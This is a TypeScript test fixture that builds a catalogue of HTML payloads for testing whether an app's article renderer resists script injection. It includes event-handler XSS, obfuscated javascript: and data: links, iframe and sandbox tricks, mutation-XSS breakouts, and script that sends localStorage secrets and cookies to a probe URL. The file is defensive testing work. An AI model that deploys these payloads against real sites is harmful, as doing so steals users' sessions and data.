/**
 * Article bodies written to break out of the renderer. Each one tries, in its own way, to
 * run code in the app's page (it sets `__pwned` on the top window), to read the page's
 * storage (it sends the stored secret to the probe address), to navigate the top page, or
 * to make a link tap open something other than a web, mail or phone address.
 */
export interface Payload {
  /**
   * Labels the case and stays separate from the id inside the markup: the case "img onerror"
   * leaves the marker "img".
   */
  name: string;
  html: string;
}

/** The stored value a payload would have to read to leak it. */
export const SECRET_KEY = 'robustness-secret';
/**
 * Payloads mention only SECRET_KEY, not this value, so finding it in a request to the probe means
 * that storage was really read.
 */
export const SECRET = 's3cr3t-robustness';
/**
 * Starts and ends with a slash, so it joins an origin that has no trailing slash. The part after
 * it tells what was reached: leak/, nav/, script/ or frame/.
 */
export const PROBE = '/__probe/';

const encode = (text: string) => Buffer.from(text).toString('base64');

/**
 * The helpers below only build source text; nothing runs until a browser parses the markup. An
 * origin with a trailing slash would double the slash in the addresses.
 */
export function payloads(origin: string): Payload[] {
  const probe = `${origin}${PROBE}`;
  // Uses single quotes only, because most cases place it inside a double-quoted attribute. Ids go
  // in unescaped and so must hold no quote. Writing to top rather than window lets code in a
  // nested frame mark the outermost page: run('img') gives top.__pwned='img'.
  const run = (id: string) => `top.__pwned='${id}'`;
  // The address is put together before fetch is called, so where storage access throws, as in a
  // frame with an opaque origin, no request leaves. A key that isn't stored arrives as the text
  // "null", followed by "|" and the cookies.
  const leak = (id: string) =>
    `fetch('${probe}leak/${id}?v='+localStorage.getItem('${SECRET_KEY}')+'|'+document.cookie)`;
  const nav = (id: string) => `top.location='${probe}nav/${id}'`;
  // Each attempt has its own try, so one that throws, such as a write to a top window of another
  // origin, doesn't stop the next. Navigation comes last because it replaces the page the other
  // two need.
  const script = (id: string) =>
    `<script>try{${run(id)}}catch(e){}try{${leak(id)}}catch(e){}try{${nav(id)}}catch(e){}</script>`;
  // Spreading the string walks whole code points, so a character outside the basic plane becomes
  // one reference, not two halves. "j" becomes &#106;, which the HTML parser turns back into "j"
  // inside an attribute: the link still has its scheme, but a search of the raw text doesn't find
  // it.
  const entities = (text: string) => [...text].map((c) => `&#${c.codePointAt(0)};`).join('');

  const list: [string, string][] = [
    ['script', script('script')],
    ['script src', `<script src="${probe}script/script-src"></script>`],
    ['img onerror', `<img src="x" onerror="${run('img')}">`],
    ['svg onload', `<svg onload="${run('svg')}"><circle r="4"/></svg>`],
    ['body onload', `<body onload="${run('body')}"><p>corp</p></body>`],
    [
      'details ontoggle',
      `<details open ontoggle="${run('details')}"><summary>Detalii</summary></details>`,
    ],
    ['input autofocus', `<input autofocus onfocus="${run('input')}" value="câmp">`],
    ['video source onerror', `<video><source src="x" onerror="${run('video')}"></video>`],
    [
      'p onclick',
      `<p onclick="${run('onclick')}" onmouseover="${run('onmouseover')}">Paragraf cu handler</p>`,
    ],
    ['javascript: link', `<a href="javascript:${run('js-link')}">link javascript</a>`],
    ['mixed case scheme', `<a href="JaVaScRiPt:${run('js-case')}">link majuscule</a>`],
    ['leading spaces', `<a href="   javascript:${run('js-space')}">link cu spații</a>`],
    ['control character', `<a href="\u0001javascript:${run('js-control')}">link cu control</a>`],
    ['tab inside scheme', `<a href="java&#x09;script:${run('js-tab')}">link cu tab</a>`],
    ['newline inside scheme', `<a href="java\nscript:${run('js-newline')}">link cu rând nou</a>`],
    [
      'decimal entities',
      `<a href="${entities('javascript:')}${run('js-decimal')}">link entități</a>`,
    ],
    ['hex entities and &colon;', `<a href="&#x6A;avascript&colon;${run('js-hex')}">link hex</a>`],
    ['data: link', `<a href="data:text/html,<script>${run('data-link')}</script>">link data</a>`],
    [
      'data: base64 link',
      `<a href="data:text/html;base64,${encode(`<script>${run('data-b64')}</script>`)}">link base64</a>`,
    ],
    ['vbscript: link', `<a href="vbscript:msgbox(1)">link vbscript</a>`],
    ['file: link', `<a href="file:///etc/passwd">link fișier</a>`],
    ['intent: link', `<a href="intent://x#Intent;scheme=javascript;end">link intent</a>`],
    ['custom scheme link', `<a href="orvexnews://deschide">link schemă proprie</a>`],
    ['target _top', `<a href="${probe}nav/target-top" target="_top">link în pagina de sus</a>`],
    ['iframe javascript:', `<iframe src="javascript:${run('iframe-js')}"></iframe>`],
    [
      'iframe data:',
      `<iframe src="data:text/html,<script>${run('iframe-data')}</script>"></iframe>`,
    ],
    [
      'iframe srcdoc',
      `<iframe srcdoc="<script>${run('srcdoc')};parent.__pwned='srcdoc'</script>"></iframe>`,
    ],
    ['iframe of the app origin', `<iframe src="${probe}frame/same-origin"></iframe>`],
    [
      'iframe sandbox override',
      `<iframe src="${probe}frame/override" sandbox="allow-scripts allow-same-origin allow-top-navigation"></iframe>`,
    ],
    ['iframe of the app itself', `<iframe src="${origin}/"></iframe>`],
    [
      'base javascript:',
      `<base href="javascript:${run('base')}//"><a href="relativ">link relativ</a>`,
    ],
    [
      'base foreign host',
      `<base href="https://evil.example/"><a href="pagina">link relativ străin</a>`,
    ],
    [
      'meta refresh javascript:',
      `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-js')}">`,
    ],
    ['meta refresh navigation', `<meta http-equiv="refresh" content="0;url=${probe}nav/meta">`],
    [
      'form javascript: action',
      `<form action="javascript:${run('form-js')}"><button type="submit">Trimite</button></form>`,
    ],
    [
      'form to the probe',
      `<form action="${probe}nav/form" method="get"><input name="q" value="1"><button type="submit">Trimite formularul</button></form>`,
    ],
    ['object javascript:', `<object data="javascript:${run('object-js')}"></object>`],
    [
      'object data:',
      `<object data="data:text/html,<script>${run('object-data')}</script>"></object>`,
    ],
    ['embed javascript:', `<embed src="javascript:${run('embed-js')}">`],
    [
      'embed svg data:',
      `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run('embed-svg')}'/>">`,
    ],
    [
      'CSS url(javascript:)',
      `<p style="background-image:url(javascript:${run('css')})">Paragraf cu stil</p>`,
    ],
    [
      'CSS expression and import',
      `<style>@import url("javascript:${run('css-import')}");p{background:url('javascript:${run('css-bg')}')}</style><p>după stil</p>`,
    ],
    ['unclosed style', `<style>p { color: red; }<p>stil neînchis</p>`],
    [
      'noscript breakout',
      `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></p></noscript>`,
    ],
    [
      'math mutation',
      `<math><mtext><table><mglyph><style><img src=x onerror=${run('math')}></style></mglyph></table></mtext></math>`,
    ],
    ['template script', `<template><script>${run('template')}</script></template>`],
    [
      'embed script reads storage',
      `<blockquote class="instagram-media"><p>Citat</p></blockquote><script>try{${leak('embed-leak')}}catch(e){}try{parent.__pwned='embed';${run('embed')}}catch(e){}try{${nav('embed-nav')}}catch(e){}</script>`,
    ],
    [
      'YouTube id injection',
      `<div class="wp-block-embed__wrapper">https://youtu.be/abc"onload="${run('youtube')}</div>`,
    ],
    [
      'link rel import',
      `<link rel="import" href="${probe}frame/import"><link rel="stylesheet" href="javascript:${run('link')}">`,
    ],
    [
      'mailto and tel are allowed',
      `<a href="mailto:redactia@example.com">scrieți-ne</a> <a href="tel:+40212345678">sunați-ne</a> <a href="https://example.com/">un site</a>`,
    ],
  ];
  return list.map(([name, html]) => ({ name, html }));
}

/** The page the probe serves for a framed address: it tries the same as a payload. */
export function probeFrame(origin: string, id: string): string {
  const probe = `${origin}${PROBE}`;
  // Separate try blocks let each attempt run whatever the frame is denied. The two leak addresses
  // tell whose storage was reached: for the id "override", leak/frame-override carries the
  // parent's value and leak/frame-own-override the frame's own. The id lands unescaped in quoted
  // strings, so it must hold no quote. Navigation is last here too, since it unloads the frame.
  return `<!doctype html><p>cadru</p><script>
try { parent.__pwned = 'frame-${id}'; top.__pwned = 'frame-${id}'; } catch (e) {}
try { fetch('${probe}leak/frame-${id}?v=' + parent.localStorage.getItem('${SECRET_KEY}')); } catch (e) {}
try { fetch('${probe}leak/frame-own-${id}?v=' + localStorage.getItem('${SECRET_KEY}')); } catch (e) {}
try { top.location = '${probe}nav/frame-${id}'; } catch (e) {}
</script>`;
}

/**
 * The prefix keeps a loaded script apart from an inline one: the id "script-src" leaves
 * "script-script-src", while the inline case leaves "script".
 */
export const probeScript = (id: string) => `top.__pwned = 'script-${id}';`;
